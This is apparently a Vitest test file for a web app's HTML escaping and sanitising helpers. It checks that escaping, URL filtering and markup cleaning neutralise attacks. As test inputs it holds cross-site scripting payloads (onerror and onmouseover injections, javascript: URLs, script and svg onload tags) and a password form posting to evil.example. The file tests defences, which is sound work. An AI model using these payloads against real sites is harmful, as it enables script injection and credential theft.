import { describe, expect, it } from "vitest";
import { appendHtml, escapeHtml, html, isSafeHtml, joinHtml, safeHtml, safeUrl, setHtml } from "./html";

describe("html", () => {
  it("escapes every interpolated value, attributes included", () => {
    const name = `<img src=x onerror="alert(1)">`;
    const out = html`<a title="${`" onmouseover="x`}">${name}</a>`;
    expect(String(out)).toBe(
      '<a title="&quot; onmouseover=&quot;x">&lt;img src=x onerror=&quot;alert(1)&quot;&gt;</a>',
    );
    const el = document.createElement("div");
    setHtml(el, out);
    expect(el.querySelector("img")).toBeNull();
    expect(el.querySelector("a")?.getAttribute("onmouseover")).toBeNull();
    expect(el.textContent).toBe(name);
  });

  it.each([
    [undefined, ""],
    [null, ""],
    [5, "5"],
    [false, "false"],
    [`a&b</x>'"`, "a&amp;b&lt;&#x2F;x&gt;&#x27;&quot;"],
  ])("escapeHtml(%j) is %j", (value, text) => {
    expect(escapeHtml(value)).toBe(text);
  });

  it("takes nested templates and lists of them as they are, plain texts in lists escaped", () => {
    const item = (t: string) => html`<li>${t}</li>`;
    const out = html`<ul>${["a", "<b>"].map(item)}${["<i>"]}</ul>`;
    expect(String(out)).toBe("<ul><li>a</li><li>&lt;b&gt;</li>&lt;i&gt;</ul>");
    expect(isSafeHtml(out)).toBe(true);
    expect(isSafeHtml("<b>not made here</b>")).toBe(false);
    expect(String(joinHtml([item("x"), item("y")], html`<hr>`))).toBe("<li>x</li><hr><li>y</li>");
  });
});

describe("html inside a tag", () => {
  it("escapes safe markup too, so quotes in it cannot end the attribute", () => {
    // Sanitised text keeps its quotes; in content that is harmless, in an attribute it is not.
    const title = safeHtml('x" onmouseover="alert(1)');
    const el = document.createElement("div");
    setHtml(el, html`<img alt="${title}" src="a.png"><p>${title}</p>`);
    expect(el.querySelector("img")?.getAttribute("onmouseover")).toBeNull();
    expect(el.querySelector("img")?.getAttribute("alt")).toBe('x" onmouseover="alert(1)');
    expect(el.querySelector("p")?.getAttribute("onmouseover")).toBeNull();
  });
});

describe("safeUrl", () => {
  it.each([
    ["https://example.com/a?b=1", "https://example.com/a?b=1"],
    ["mailto:someone@example.com", "mailto:someone@example.com"],
    ["tel:+15551234", "tel:+15551234"],
    ["#sessions/show/12", "#sessions/show/12"],
    ["imgs/a.png", "imgs/a.png"],
    ["javascript:alert(1)", ""],
    [" JaVa\tscript:alert(1)", ""],
    ["data:text/html,<script>", ""],
    [undefined, ""],
  ])("safeUrl(%j) is %j", (url, expected) => {
    expect(safeUrl(url)).toBe(expected);
  });
});

describe("safeHtml", () => {
  it.each([
    ['<img src="x.png" onerror="alert(1)">', "img", (el: Element) => el.getAttribute("onerror") === null],
    ["<p>Hi</p><script>alert(1)</script>", "p", (el: Element) => el.ownerDocument.querySelector("script") === null],
    ['<a href="javascript:alert(1)">x</a>', "a", (el: Element) => !/javascript/i.test(el.getAttribute("href") ?? "")],
    ['<svg><g onload="alert(1)"></g></svg>', "svg", (el: Element) => el.querySelector("[onload]") === null],
  ])("keeps harmless markup of %j and removes what runs", (dirty, tag, clean) => {
    const host = document.createElement("div");
    setHtml(host, safeHtml(dirty));
    expect(host.querySelector("script")).toBeNull();
    const el = host.querySelector(tag);
    expect(el).not.toBeNull();
    expect(clean(el!)).toBe(true);
  });

  it("keeps line breaks and simple formatting, and is taken whole by html", () => {
    const text = safeHtml("Downloading updates. . .<br>(this may take 30 seconds)");
    expect(String(text)).toBe("Downloading updates. . .<br>(this may take 30 seconds)");
    expect(String(html`<div>${text}</div>`)).toBe(`<div>${text}</div>`);
    expect(String(safeHtml(undefined))).toBe("");
    expect(safeHtml(text)).toBe(text);
  });

  it("appendHtml adds after the existing content; a missing element is ignored", () => {
    const host = document.createElement("div");
    setHtml(host, html`<b>1</b>`);
    appendHtml(host, html`<i>2</i>`);
    expect(host.innerHTML).toBe("<b>1</b><i>2</i>");
    expect(() => setHtml(null, html`x`)).not.toThrow();
  });
});

describe("safeHtml of server markup that would act", () => {
  const draw = (dirty: string): HTMLElement => {
    const host = document.createElement("div");
    setHtml(host, safeHtml(dirty));
    return host;
  };

  it.each([
    [
      '<form action="https://evil.example/post" method="post"><input name="pw" type="password"><button>Go</button></form>',
    ],
    ['<select name="s"><option>1</option></select><textarea>t</textarea>'],
    ['<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf">'],
    [
      '<a href="https://evil.example" target="_top" ping="https://evil.example/ping">x</a><img src="a.png" formaction="x">',
    ],
  ])("drops forms, their controls and embedded frames: %s", (dirty) => {
    const host = draw(dirty);
    expect(host.querySelector("form, input, button, select, textarea, option, iframe, object, embed")).toBeNull();
    expect(host.querySelector("[target], [ping], [formaction], [action]")).toBeNull();
  });

  it("keeps the text of dropped controls", () => {
    expect(draw("<button>Reload</button>").textContent).toBe("Reload");
  });

  it("strips the names of data-changing actions and keeps link and look classes", () => {
    const host = draw(
      '<a class="sync-fail-button btn cb-weblink" href="https://example.com">a</a>' +
        '<a class="js-nav-button" href="#sessions">b</a><span class="cb-pdflink cb-weblink_pdf js-anchor-nav js-to-top">c</span>' +
        '<div id="full-refresh" name="log-out" class="mlte-list-item">d</div><p class="sync-fail-button">e</p>',
    );
    expect(host.querySelector("a")?.className).toBe("btn cb-weblink");
    expect(host.querySelector(".js-nav-button")).not.toBeNull();
    expect(host.querySelector("span")?.className).toBe("cb-pdflink cb-weblink_pdf js-anchor-nav js-to-top");
    for (const name of ["sync-fail-button", "full-refresh", "log-out", "mlte-list-item"]) {
      expect(host.querySelector(`.${name}, #${name}, [name="${name}"]`)).toBeNull();
    }
    expect(host.querySelector("p")?.hasAttribute("class")).toBe(false);
  });
});
